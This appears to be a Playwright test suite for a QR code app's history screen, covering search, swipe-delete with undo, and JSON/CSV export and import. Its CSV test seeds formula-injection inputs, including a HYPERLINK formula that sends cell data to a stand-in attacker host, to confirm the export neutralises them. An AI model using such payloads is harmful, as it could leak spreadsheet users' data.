/*
 * Drives the history screen in a browser through search, swipe delete with undo, export and
 * import. Tests start from an accepted app, put records straight into the page's store, work the
 * screen by role and touch, then compare what the list shows with what the store holds. The import
 * tests take a real export first and feed it back, whole or altered, so they follow the format the
 * app itself writes. Rows and exports are expected newest first, which is why the expected lists
 * run against the order of seeding.
 */
import { readFileSync } from 'node:fs';
import type { Locator, Page } from '@playwright/test';
import type { TestWindow } from '../src/util/testHooks';
import { expect, startAccepted, test } from './fixtures';
import { seedMany, seedRecords, storedContents } from './storeHelpers';
import { line, middleY, touchscreen } from './touch';

const list = (page: Page, name: '生成历史' | '识别历史') => page.getByRole('list', { name });
const rowTitles = (l: Locator) => l.locator('.history-row-title');
const searchField = (page: Page) => page.getByRole('searchbox', { name: '搜索历史记录' });
/** The dialog shown, not one still fading out. */
const dialog = (page: Page) => page.locator('.route-dialog:not(.route-leaving)');
/**
 * The text matches as a substring, and toasts of the same text can overlap. Callers that may meet
 * two of them narrow the locator with first() or last(), since a visibility check on several
 * matches fails.
 */
const toast = (page: Page, text: string) => page.locator('.toast', { hasText: text });

/**
 * Needs a page where the "历史" button can be reached. Waiting for the selected tab means that the
 * callers touch rows only once the screen is up, on the list of made records.
 */
async function openHistory(page: Page): Promise<void> {
  await page.getByRole('button', { name: '历史' }).click();
  await expect(page.getByRole('tab', { name: '生成历史' })).toHaveAttribute('aria-selected', 'true');
}

/** A finger drag across a row (CDP touch events), from one x to another at the row's middle. */
async function swipeRow(page: Page, row: Locator, fromX: number, toX: number): Promise<void> {
  const y = await middleY(row);
  await (await touchscreen(page)).drag(line([fromX, y], [toX, y], 12));
}

/** Every column of every record of one list as the store holds it, newest first. */
function storedRows(page: Page, qrcodeType: number): Promise<Record<string, unknown>[]> {
  // The callback runs inside the page and sees nothing of the test's scope, so the list's number
  // goes in as an argument. The entities are turned into plain maps there, because only
  // serialisable values come back.
  return page.evaluate(async (t) => {
    const w = window as unknown as TestWindow;
    return (await w.tessivoStore.list(t)).map((e) => e.toMap() as Record<string, unknown>);
  }, qrcodeType);
}

/**
 * Texts with a sign that a query could treat as special stand beside a near twin that must not
 * match. If "_" worked as a wildcard, a search for "a_b" would find "axb" too; if the backslash
 * were dropped, "C:\dir" and "C:dir" would be taken for one another.
 */
const SPECIAL = ['100% sure', '100 percent', 'a_b', 'axb', "it's", 'C:\\dir', 'C:dir', 'Hello World'];

test('search filters the list shown literally; its rows delete and open; back and "取消" close it', async ({
  page,
}) => {
  await startAccepted(page);
  await seedRecords(
    page,
    SPECIAL.map((content) => ({ type: 1, qrcode_type: 1, content })),
  );
  await seedRecords(page, [{ type: 21, qrcode_type: 2, content: 'a_b read' }]);
  await openHistory(page);
  const made = list(page, '生成历史');
  // The search glyph stands left of the delete glyph, as large, in black; "more" is at the far right.
  const glyphs = page.locator('.history-actions button');
  await expect(glyphs).toHaveCount(3);
  expect(await glyphs.evaluateAll((bs) => bs.map((b) => b.getAttribute('aria-label')))).toEqual([
    '搜索',
    '清空',
    '更多',
  ]);
  await expect(glyphs.nth(0)).toHaveCSS('font-size', '30px');
  await expect(glyphs.nth(0)).toHaveCSS('color', 'rgb(0, 0, 0)');
  await expect(glyphs.nth(1)).toHaveCSS('font-size', '30px');
  await page.getByRole('button', { name: '搜索' }).click();
  await expect(searchField(page)).toBeFocused();
  await expect(searchField(page)).toHaveAttribute('placeholder', '搜索历史记录');

  // An array given to toHaveText fixes the number and the order of rows, so one record too many
  // fails the step. "C:dir" was seeded after "C:\dir" and therefore comes first for "c:". That
  // search and "HELLO" also show that case is ignored.
  for (const [text, expected] of [
    ['%', ['100% sure']],
    ['_', ['a_b']],
    ["'", ["it's"]],
    ['\\', ['C:\\dir']],
    ['HELLO', ['Hello World']],
    ['c:', ['C:dir', 'C:\\dir']],
  ] as const) {
    await searchField(page).fill(text);
    await expect(rowTitles(made)).toHaveText([...expected]);
  }
  await searchField(page).fill('x'.repeat(1000));
  await expect(page.getByText('没有找到相关记录')).toBeVisible();
  await expect(rowTitles(made)).toHaveCount(0);

  // A swipe in the filtered list deletes that record only.
  await searchField(page).fill('c:');
  await expect(rowTitles(made)).toHaveText(['C:dir', 'C:\\dir']);
  // The filter picks one row only: "C:\dir" has a backslash after the colon and so does not
  // contain "C:dir". The drag runs leftwards, from x 340 to 40.
  await swipeRow(page, made.locator('.history-row-face').filter({ hasText: 'C:dir' }), 340, 40);
  await expect(rowTitles(made)).toHaveText(['C:\\dir']);
  // The row can leave the screen before the store has finished deleting, so the store is polled
  // instead of read once.
  await expect.poll(() => storedContents(page, 1)).not.toContain('C:dir');

  // A tap opens the record; back returns to the filtered list, a second back closes the search.
  await made.locator('.history-row-face').first().click();
  // Pages that are still on their way out carry route-leaving and are not counted, so neither this
  // count nor the one after going back depends on the length of the animation.
  await expect(page.locator('.route-page:not(.route-leaving)')).toHaveCount(2);
  await page.goBack();
  await expect(page.locator('.route-page:not(.route-leaving)')).toHaveCount(1);
  await expect(rowTitles(made)).toHaveText(['C:\\dir']);
  await page.goBack();
  await expect(searchField(page)).toHaveCount(0);
  // All the seeded records are back but the one swiped away: seven of eight.
  await expect(rowTitles(made)).toHaveCount(SPECIAL.length - 1);

  await page.getByRole('button', { name: '搜索' }).click();
  await searchField(page).fill('_');
  await expect(rowTitles(made)).toHaveText(['a_b']);
  await page.getByRole('button', { name: '取消' }).click();
  await expect(searchField(page)).toHaveCount(0);
  await expect(rowTitles(made)).toHaveCount(SPECIAL.length - 1);
  // The read list was never filtered.
  await page.getByRole('tab', { name: '识别历史' }).click();
  await expect(rowTitles(list(page, '识别历史'))).toHaveText(['a_b read']);
});

test('a search result in a long list is shown from its top', async ({ page }) => {
  await startAccepted(page);
  await seedMany(page, 2000);
  await openHistory(page);
  const made = list(page, '生成历史');
  const scroller = page.locator('.history-list').first();
  await expect(rowTitles(made).first()).toHaveText('行 1999');
  // Scrolls far down before the search. A list that kept this offset for its shorter result would
  // not show its first row.
  await scroller.evaluate((el) => {
    el.scrollTop = 60_000;
  });
  // The top row has left the DOM, which proves both that the scroll took effect and that the list
  // holds only part of its rows as elements.
  await expect(rowTitles(made).filter({ hasText: '行 1999' })).toHaveCount(0);
  await page.getByRole('button', { name: '搜索' }).click();
  await searchField(page).fill('行 1');
  await expect(rowTitles(made).first()).toHaveText('行 1999');
  await expect(rowTitles(made).first()).toBeInViewport();
  // Of the rows 0 to 1999 this text matches 12, 120 to 129 and 1200 to 1299, 111 in all, with 1299
  // the newest.
  await searchField(page).fill('行 12');
  await expect(rowTitles(made).first()).toHaveText('行 1299');
  // Fewer elements than the 111 matches: the filtered list, too, renders only a part of its rows.
  expect(await page.locator('.history-row').count()).toBeLessThan(60);
});

test('"撤销" puts a swiped-away record back with every column, in its place; the bar goes after 4 s', async ({
  page,
}) => {
  await startAccepted(page);
  await seedRecords(page, [
    { type: 1, qrcode_type: 1, content: '最早' },
    { type: 3, qrcode_type: 1, content: '名片 张三', qrinfo: 'BEGIN:VCARD' },
    { type: 1, qrcode_type: 1, content: '最新' },
  ]);
  // The card carries its optional columns too.
  await page.evaluate(async () => {
    const w = window as unknown as TestWindow;
    // These columns are written by SQL, with the values bound to the placeholders in order. The db
    // field may be null by its type, hence the assertion; the app has to have opened its store by
    // now.
    await w.tessivoStore.db!.execute(
      "UPDATE entity SET name = ?, phone = ?, email = ? WHERE content = '名片 张三'",
      ['张三', '123', 'z@example.org'],
    );
  });
  // Taken after the update, so that the comparison at the end covers name, phone and email as
  // well.
  const before = await storedRows(page, 1);
  await openHistory(page);
  const made = list(page, '生成历史');
  await swipeRow(page, made.locator('.history-row-face').filter({ hasText: '名片' }), 340, 60);
  await expect(rowTitles(made)).toHaveText(['最新', '最早']);
  const bar = page.locator('.history-undo');
  await expect(bar).toContainText('已删除一条记录');
  // The record is gone from the store while the bar still stands. Undo therefore has to write the
  // whole record back; it cannot merely cancel a delete that is waiting.
  await expect.poll(() => storedContents(page, 1)).toEqual(['最新', '最早']);
  await bar.getByRole('button', { name: '撤销' }).click();
  await expect(bar).toBeHidden();
  await expect(rowTitles(made)).toHaveText(['最新', '名片 张三', '最早']);
  // Compares every column and the order of the rows, so a record restored under another number or
  // in another place would fail.
  expect(await storedRows(page, 1)).toEqual(before);

  // Unanswered, the bar leaves on its own and the delete stays.
  await swipeRow(page, made.locator('.history-row-face').filter({ hasText: '最早' }), 340, 60);
  await expect(bar).toBeVisible();
  // Six seconds leave a margin over the four that the bar is meant to stay.
  await expect(bar).toBeHidden({ timeout: 6000 });
  // Leaving the screen and coming back shows that the second delete holds beyond the list that was
  // on display.
  await page.getByRole('button', { name: '首页' }).click();
  await openHistory(page);
  await expect(rowTitles(made)).toHaveText(['最新', '名片 张三']);
});

/**
 * Goes through two menus, "更多" and then the choice of format, and gives the file name the app
 * proposed along with the path where the browser saved the file. The history screen must be open.
 */
async function exportAs(
  page: Page,
  choice: '导出为 JSON' | '导出为 CSV',
): Promise<{ name: string; path: string }> {
  await page.getByRole('button', { name: '更多' }).click();
  await dialog(page).getByRole('menuitem', { name: '导出历史' }).click();
  // The wait is set up before the click that starts the download; set up afterwards, it could miss
  // the event.
  const download = page.waitForEvent('download');
  await dialog(page).getByRole('menuitem', { name: choice }).click();
  const d = await download;
  // A test may export twice in a row, so an earlier success toast can still be there; the last one
  // is checked.
  await expect(toast(page, '导出成功').last()).toBeVisible();
  return { name: d.suggestedFilename(), path: await d.path() };
}

/**
 * Either the path of a file on disk, such as an earlier export, or a file made up in memory. Both
 * are forms that setFiles takes.
 */
type ImportFile = string | { name: string; mimeType: string; buffer: Buffer };

/**
 * Returns once the file is handed to the chooser, not when the import is done. Callers have to
 * wait for a toast before they look at the store.
 */
async function importFile(page: Page, file: ImportFile): Promise<void> {
  await page.getByRole('button', { name: '更多' }).click();
  const chooser = page.waitForEvent('filechooser');
  await dialog(page).getByRole('menuitem', { name: '导入历史' }).click();
  await (await chooser).setFiles(file);
}

/**
 * Two made records and two read ones, with commas, quotes, semicolons and a line break in them, so
 * that a fault in quoting shows up. Tests also pick from it by index: 0 is a made text, 2 a read
 * one.
 */
const BOTH = [
  { type: 1, qrcode_type: 1, content: '文本, "引号"' },
  { type: 5, qrcode_type: 1, content: 'WIFI 名称:家', qrinfo: 'WIFI:T:WPA;S:家;P:pw;;' },
  { type: 21, qrcode_type: 2, content: '第一行\n第二行' },
  { type: 22, qrcode_type: 2, content: 'https://example.org/?a=1,b=2' },
];

test('export to JSON, clear both lists, import: the same rows in both lists, bar code formats included', async ({
  page,
}) => {
  await startAccepted(page);
  await seedRecords(page, [...BOTH, { type: 4, qrcode_type: 1, content: '4006381333931', format: 'EAN13' }]);
  const before = [await storedRows(page, 1), await storedRows(page, 2)];
  await openHistory(page);
  const file = await exportAs(page, '导出为 JSON');
  expect(file.name).toMatch(/^tessivo_history_\d{8}_\d{6}\.json$/);

  for (const tab of ['生成历史', '识别历史'] as const) {
    await page.getByRole('tab', { name: tab }).click();
    await page.getByRole('button', { name: '清空' }).click();
    await dialog(page).getByRole('button', { name: '确定' }).click();
    await expect(rowTitles(list(page, tab))).toHaveCount(0);
  }
  await importFile(page, file.path);
  // Five are the four of BOTH and the bar code.
  await expect(toast(page, '导入成功,新增 5 条')).toBeVisible();
  expect([await storedRows(page, 1), await storedRows(page, 2)]).toEqual(before);
  // Newest first, the bar code seeded last leads; the two made records of BOTH have no format and
  // must come back as null, not as an empty string.
  expect(before[0]!.map((r) => r['format'])).toEqual(['EAN13', null, null]);
  await expect(rowTitles(list(page, '识别历史'))).toHaveText([
    'https://example.org/?a=1,b=2',
    '第一行\n第二行',
  ]);

  // Once more: every number is there already.
  await importFile(page, file.path);
  await expect(toast(page, '导入成功,新增 0 条')).toBeVisible();
  expect(await storedRows(page, 1)).toHaveLength(3);
});

/** RFC 4180 fields: quoted ones may hold commas, line breaks and doubled quotes. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  // The sticky flag makes each match begin exactly at i. Group 1 is the inside of a quoted field,
  // group 2 a bare one. The bare form may be empty, so exec finds a match at every position and
  // the assertion below holds.
  const re = /"((?:[^"]|"")*)"|([^,\r\n"]*)/y;
  let i = 0;
  let row: string[] = [];
  while (i < text.length) {
    re.lastIndex = i;
    const m = re.exec(text)!;
    // Tests for undefined and not for emptiness, because a quoted empty field gives group 1 as an
    // empty string. For example "b ""c""" in the file becomes b "c".
    row.push(m[1] !== undefined ? m[1].replace(/""/g, '"') : m[2]!);
    i = re.lastIndex;
    if (text[i] === ',') i++;
    else if (text.startsWith('\r\n', i)) {
      // A row is stored only at its CRLF. A last line without one would be missing from the
      // result, so the comparison also requires the export to end its last row.
      rows.push(row);
      row = [];
      i += 2;
    } else if (i < text.length) throw new Error(`bad CSV at ${i}`);
  }
  return rows;
}

/** Read texts a spreadsheet would take for formulas, and the cells the CSV gives them. */
const FORMULAS = [
  [
    '=HYPERLINK("http://evil.example/?x="&A1,"click me")',
    `'=HYPERLINK("http://evil.example/?x="&A1,"click me")`,
  ],
  ['+86 10086', "'+86 10086"],
  ['-1+2', "'-1+2"],
  ['@SUM(1,2)', "'@SUM(1,2)"],
  ['\t=1', "'\t=1"],
  ['\r=1', "'\r=1"],
] as const;

test('the CSV export reads back as the right Chinese text, with no cell a formula', async ({ page }) => {
  await startAccepted(page);
  // The formula texts go in first and are thus the oldest, which puts them at the end of the
  // export, in reverse order.
  await seedRecords(page, [...FORMULAS.map(([content]) => ({ type: 21, qrcode_type: 2, content })), ...BOTH]);
  await openHistory(page);
  const file = await exportAs(page, '导出为 CSV');
  expect(file.name).toMatch(/^tessivo_history_\d{8}_\d{6}\.csv$/);
  const bytes = readFileSync(file.path);
  // The UTF-8 byte order mark, by which spreadsheet programs recognise the encoding; without it
  // Chinese text may be read in a local code page.
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  // With fatal set, a malformed byte throws instead of turning into a replacement character.
  const text = new TextDecoder('utf-8', { fatal: true }).decode(bytes.subarray(3));
  expect(parseCsv(text)).toEqual([
    ['列表', '类型', '内容', '时间'],
    ['生成历史', 'WIFI网络', 'WIFI 名称:家', '2024-5-6 7:8:9'],
    ['生成历史', '文本', '文本, "引号"', '2024-5-6 7:8:9'],
    ['识别历史', '网址', 'https://example.org/?a=1,b=2', '2024-5-6 7:8:9'],
    ['识别历史', '文本', '第一行\n第二行', '2024-5-6 7:8:9'],
    ...FORMULAS.map(([, cell]) => ['识别历史', '文本', cell, '2024-5-6 7:8:9']).reverse(),
  ]);
});

test('a bad import file imports nothing; duplicate numbers in a good one keep the first', async ({
  page,
  logs,
}) => {
  await startAccepted(page);
  await seedRecords(page, [BOTH[0]!, BOTH[2]!]);
  await openHistory(page);
  const good = JSON.parse(readFileSync((await exportAs(page, '导出为 JSON')).path, 'utf8'));
  const csv = readFileSync((await exportAs(page, '导出为 CSV')).path);
  // A copy of an exported record under a number not yet in the table, so it would be imported if
  // nothing else were wrong. The extra fields are spread last and win over the copied ones.
  const fresh = (i: number, extra: object = {}) => ({
    ...good.records[0],
    id: null,
    no: String(9000 + i),
    ...extra,
  });
  const json = (doc: object) => Buffer.from(JSON.stringify(doc));
  // Additions go after the exported records, and several cases put a good new record before the
  // bad one. An import that wrote as it read would leave that good one behind and fail the
  // comparison.
  const withRecords = (...records: object[]) => json({ ...good, records: [...good.records, ...records] });
  // Destructuring leaves the key out altogether, which is a different case from a key set to null.
  const { content: _c, ...noContent } = fresh(4);
  const { no: _n, ...noNumber } = fresh(3);
  const bad: [string, Buffer][] = [
    ['not JSON', Buffer.from('{"format": "tessivo-history", ')],
    ['another version', json({ ...good, version: 3, records: [fresh(1)] })],
    ['a record missing no', withRecords(fresh(2), noNumber)],
    ['a record missing content', withRecords(noContent)],
    ['a wrong type', withRecords(fresh(5, { type: '1' }))],
    ['a made record of a read kind', withRecords(fresh(6, { type: 22 }))],
    ['a duplicate beside a bad record', withRecords(fresh(7), fresh(7), fresh(8, { qrcode_type: 3 }))],
    ['the CSV export', csv],
  ];
  const before = [await storedRows(page, 1), await storedRows(page, 2)];
  // The refusal toast has the same text for every bad file, and an old one may still be showing.
  // The count of log lines tells that this very file was refused: after the third file it must be
  // 3.
  const refusals = () => logs.filter((l) => l.includes('History import refused')).length;
  for (const [i, [what, buffer]] of bad.entries()) {
    await importFile(page, { name: `${what}.json`, mimeType: 'application/json', buffer });
    await expect.poll(refusals, what).toBe(i + 1);
    await expect(toast(page, '导入失败:文件格式不正确').first(), what).toBeVisible();
    expect([await storedRows(page, 1), await storedRows(page, 2)], what).toEqual(before);
  }

  // Over the size limit: refused for its size, unread.
  await importFile(page, {
    name: '20 MB.json',
    mimeType: 'application/json',
    buffer: Buffer.concat([withRecords(fresh(9)), Buffer.alloc(20 * 1024 * 1024, 0x20)]),
  });
  // The padding is spaces, which JSON allows after the document, and the records in front are
  // good. Size is thus the only ground for refusal.
  await expect(toast(page, '导入失败:文件过大')).toBeVisible();
  expect([await storedRows(page, 1), await storedRows(page, 2)]).toEqual(before);

  await importFile(page, {
    name: 'dup.json',
    mimeType: 'application/json',
    buffer: withRecords(fresh(10, { content: '第一份' }), fresh(10, { content: '第二份' })),
  });
  // The exported records are in the table already and the two new ones share the number 9010,
  // which leaves one to add.
  await expect(toast(page, '导入成功,新增 1 条')).toBeVisible();
  await expect(rowTitles(list(page, '生成历史'))).toHaveText(['第一份', BOTH[0]!.content]);
});

test('an import holding the id 2^53 - 1 does not break the table: the later records, and clear-all, still work', async ({
  page,
}) => {
  await startAccepted(page);
  await seedRecords(page, [{ type: 1, qrcode_type: 1, content: '原有' }]);
  await openHistory(page);
  const doc = JSON.parse(readFileSync((await exportAs(page, '导出为 JSON')).path, 'utf8'));
  // Only the id, number and texts differ from a real exported record, so the id is the one unusual
  // thing in the import.
  const record = (no: string, content: string, id: number | null) => ({
    ...doc.records[0],
    id,
    no,
    content,
    qrinfo: content,
  });
  await importFile(page, {
    name: 'huge-id.json',
    mimeType: 'application/json',
    buffer: Buffer.from(
      JSON.stringify({
        ...doc,
        records: [record('9001', '巨大的编号', Number.MAX_SAFE_INTEGER), record('9002', '没有编号', null)],
      }),
    ),
  });
  await expect(toast(page, '导入成功,新增 2 条')).toBeVisible();
  await expect(rowTitles(list(page, '生成历史'))).toHaveText(['没有编号', '巨大的编号', '原有']);
  // Records made after it are read back, and so is the list after a clear and one more record.
  await seedRecords(page, [{ type: 1, qrcode_type: 1, content: '之后做的' }]);
  const ids = () =>
    page.evaluate(async () =>
      (await (window as unknown as TestWindow).tessivoStore.list(1)).map((e) => e.id),
    );
  // The huge id was not taken over: the first record has 1, the imported ones 2 and 3, and the one
  // made afterwards 4.
  expect(await ids()).toEqual([4, 3, 2, 1]);
  await page.getByRole('button', { name: '清空' }).click();
  await page.getByRole('alertdialog', { name: '消息提醒' }).getByRole('button', { name: '确定' }).click();
  await expect(list(page, '生成历史').locator('.history-row')).toHaveCount(0);
  await seedRecords(page, [{ type: 1, qrcode_type: 1, content: '清空之后' }]);
  // The record was seeded behind the screen's back, so the page is loaded anew to show what the
  // store really holds.
  await page.reload();
  await openHistory(page);
  await expect(rowTitles(list(page, '生成历史'))).toHaveText(['清空之后']);
  expect((await ids())[0]).toBeLessThan(2 ** 31);
});

test('an import of 12,000 records is read off the page, saying "正在导入… N%" as it goes', async ({
  page,
}) => {
  await startAccepted(page);
  await seedMany(page, 12_000);
  await openHistory(page);
  const file = await exportAs(page, '导出为 JSON');
  await page.getByRole('button', { name: '清空' }).click();
  await dialog(page).getByRole('button', { name: '确定' }).click();
  await expect(rowTitles(list(page, '生成历史'))).toHaveCount(0);

  // Every text the progress toast shows. The observer runs between tasks: updates made in one long
  // task on the page would reach it as their last text only.
  await page.evaluate(() => {
    // The window keeps a reference to this same array, so the later evaluate reads all that the
    // observer has pushed by then.
    const seen: string[] = [];
    (window as unknown as { progressSeen: string[] }).progressSeen = seen;
    new MutationObserver(() => {
      const text = [...document.querySelectorAll('.toast')]
        .map((t) => t.textContent ?? '')
        .find((t) => t.startsWith('正在导入'));
      // A text is noted only when it differs from the last one, since other changes on the page
      // wake the observer too.
      if (text && seen.at(-1) !== text) seen.push(text);
    }).observe(document.body, { subtree: true, childList: true, characterData: true });
  });
  const progress = page.locator('.toast', { hasText: /^正在导入… \d+%$/ });
  await importFile(page, file.path);
  await expect(progress).toBeVisible();
  await expect(toast(page, '导入成功,新增 12000 条')).toBeVisible();
  await expect(progress).toHaveCount(0);
  await expect(rowTitles(list(page, '生成历史')).first()).toHaveText('行 11999');

  const seen = await page.evaluate(() => (window as unknown as { progressSeen: string[] }).progressSeen);
  const percents = seen.map((t) => Number(/^正在导入… (\d+)%$/.exec(t)![1]));
  // Rising, up to where the store writes; and in steps of their own, which a page busy reading could not do.
  expect(percents).toEqual([...percents].sort((a, b) => a - b));
  expect(percents.at(-1)).toBe(25);
  // Repeats in a row were dropped and the list rises, so these are at least three different values
  // between 0 and 25.
  expect(percents.filter((p) => p > 0 && p < 25).length).toBeGreaterThanOrEqual(3);
});
